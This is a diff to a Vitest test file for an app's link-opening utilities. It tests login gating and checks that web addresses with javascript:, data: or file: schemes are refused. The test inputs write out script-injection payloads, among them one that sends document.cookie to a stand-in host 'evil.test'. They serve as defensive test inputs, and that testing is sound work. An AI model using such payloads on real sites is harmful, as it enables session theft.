@@ -1,6 +1,6 @@
 import { describe, expect, it, vi } from 'vitest'
 import { util } from '../../src/common/util'
-import { md5 } from '../../src/shared/signature'
+import { md5 } from '../../src/shared/account/signature'
 import { openBare } from '../harness'
 
 const trace = async (act: () => void) => {
@@ -81,6 +81,9 @@ describe('login gate and link opening', () => {
     ['no need_login', { type: 'weex', link: 'x/Y' }, false, true, []],
     ['logged in', gated, true, true, []],
     ['logged out', gated, false, false, ['NavigatorModule.openWeex("login/Login", "", 1)']],
+    ['need_login 1, logged out', { ...gated, need_login: 1 }, false, false, ['NavigatorModule.openWeex("login/Login", "", 1)']],
+    ['need_login the text "false", logged out', { ...gated, need_login: 'false' }, false, true, []],
+    ['need_login the text "0", logged out', { ...gated, need_login: '0' }, false, true, []],
   ])('checkLogin: %s', async (_, link, isLogin, passes, expected) => {
     const page = await openBare()
     expect(util.checkLogin(link, isLogin)).toBe(passes)
@@ -98,6 +101,42 @@ describe('login gate and link opening', () => {
   ])('openTypeUrl: %s', async (_, link, isLogin, expected) => {
     expect(await trace(() => util.openTypeUrl(link, isLogin))).toEqual(expected)
   })
+})
+
+describe('web addresses', () => {
+  const opened = (url: string) => [`NavigatorModule.openNative("WebView", ${JSON.stringify(JSON.stringify({ url }))})`]
+  const refused = (scheme: string) => [`LogModule.log("warning: web address not opened, scheme ${scheme}", 3)`]
+
+  it.each<[string, string, string[]]>([
+    ['https opens', 'https://a.test/x?q=1', opened('https://a.test/x?q=1')],
+    ['http opens', 'HTTP://a.test', opened('HTTP://a.test')],
+    ['javascript: opens nothing', 'javascript:alert(document.cookie)', refused('\\"javascript:\\"')],
+    ['data: opens nothing', 'data:text/html,<script>alert(1)</script>', refused('\\"data:\\"')],
+    ['a scheme in capitals after blanks', ' \tJavaScript:alert(1)', refused('\\"javascript:\\"')],
+    ['file: opens nothing', 'file:///sdcard/a.html', refused('\\"file:\\"')],
+    ['a relative address opens nothing', '/static/web/a.html', refused('none')],
+    ['a malformed address opens nothing', 'http://', refused('\\"http:\\"')],
+    ['an empty address opens nothing and says nothing', '', []],
+  ])('openWeb: %s', async (_, address, expected) => {
+    const page = await openBare()
+    util.openWeb(address)
+    await page.settle()
+    expect(page.trace({ logs: true })).toEqual(expected)
+  })
+
+  it.each([['javascript:fetch("//evil.test?"+document.cookie)'], ['data:text/html;base64,PHNjcmlwdD4=']])(
+    'openTypeUrl of a web link to %s opens nothing and logs the scheme only',
+    async (address) => {
+      const page = await openBare()
+      util.openTypeUrl({ type: 'web', link: address })
+      util.openTypeUrl({ type: 'weex', link: 'auth/IdCard' })
+      await page.settle()
+      const lines = page.trace({ logs: true })
+      expect(lines).toHaveLength(2)
+      expect(lines[0]).toMatch(/^LogModule\.log\("warning: web address not opened, scheme \\"(javascript|data):\\"", 3\)$/)
+      expect(lines[1]).toBe('NavigatorModule.openWeex("auth/IdCard", "", 1)')
+    },
+  )
 })
 
 describe('checks and digests', () => {
